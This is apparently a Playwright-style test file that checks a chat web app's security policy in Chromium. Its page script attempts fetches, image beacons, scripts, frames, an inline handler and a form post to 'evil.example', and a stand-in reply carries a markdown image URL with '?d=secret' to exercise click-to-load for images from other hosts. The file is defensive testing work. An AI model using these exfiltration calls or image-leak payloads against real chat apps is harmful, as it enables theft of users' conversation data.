// The main page's security policy in Chromium: a page script tries each load the policy forbids
// and reports what was blocked, while the page's own loads still work; a reply image of another
// host loads only when the person clicks its placeholder.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { useHarness, sendText, chromiumOnly } from './harness.mjs';
import { delta } from '../../service/routes/chat.mjs';

const h = useHarness();

test('the policy blocks loads from other hosts, inline script and forms, and lets the page load its own', async () => {
  const s = await h.open();
  const { page } = s;
  try {
    await s.bridge.waitFor('ui_ready');
    const blocked = await page.evaluate(async () => {
      const seen = [];
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective + ' ' + e.blockedURI));
      const tries = [
        () => fetch('https://evil.example/leak?q=chat').catch(() => {}),
        () => fetch('http://127.0.0.1:9/leak').catch(() => {}),
        () => Object.assign(new Image(), { src: 'http://evil.example/leak.png' }),
        () => document.body.append(Object.assign(document.createElement('script'), { src: 'https://evil.example/x.js' })),
        () => document.body.append(Object.assign(document.createElement('iframe'), { src: 'https://evil.example/frame' })),
        () => {
          const d = document.createElement('div');
          d.innerHTML = '<img src="data:," onerror="window.ranInline = 1">';
          document.body.append(d);
        },
        () => {
          const f = Object.assign(document.createElement('form'), { action: 'https://evil.example/post', method: 'post' });
          document.body.append(f);
          f.submit();
        },
      ];
      for (const t of tries) t();
      const own = await fetch('/api/models').then((r) => r.status);
      await new Promise((r) => setTimeout(r, 500));
      return { seen: [...new Set(seen)].sort(), ranInline: !!window.ranInline, own };
    });
    assert.deepEqual(blocked, {
      seen: [
        'connect-src http://127.0.0.1:9/leak',
        'connect-src https://evil.example/leak?q=chat',
        'form-action https://evil.example/post',
        'frame-src https://evil.example',
        'img-src http://evil.example/leak.png',
        'script-src-attr inline',
        'script-src-elem https://evil.example/x.js',
      ],
      ranInline: false,
      own: 200,
    });
    assert.deepEqual(s.errors.filter((e) => !/Content Security Policy|evil\.example|127\.0\.0\.1:9/.test(e)), []);
  } finally {
    await s.close();
  }
});

test('a reply image of another host is a placeholder naming the host until it is clicked', chromiumOnly("watches the page's requests to another host, which WebKitGTK sends to its dead proxy unseen"), async () => {
  h.standin.script.chat = [{ lines: [delta('Here: ![chart](https://img.example/c.png?d=secret)')] }];
  const s = await h.open();
  const { page } = s;
  const asked = [];
  page.on('request', (r) => asked.push(r.url()));
  try {
    await s.bridge.waitFor('ui_ready');
    await sendText(page, 'Show me');
    await page.waitForSelector('.msg.ai .md-img-held');
    assert.equal(await page.textContent('.msg.ai .md-img-held'), 'imageImage from img.example · click to load');
    assert.equal(await page.$('.msg.ai img.md-img'), null);
    assert.ok(!asked.some((u) => u.includes('img.example')), asked.join('\n'));
    await page.click('.msg.ai .md-img-held');
    assert.equal(await page.getAttribute('.msg.ai img.md-img', 'src'), 'https://img.example/c.png?d=secret');
    await page.waitForFunction(() => document.querySelector('.msg.ai img.md-img').complete);
    assert.ok(asked.some((u) => u.startsWith('https://img.example/c.png')), asked.join('\n'));
  } finally {
    await s.close();
  }
});
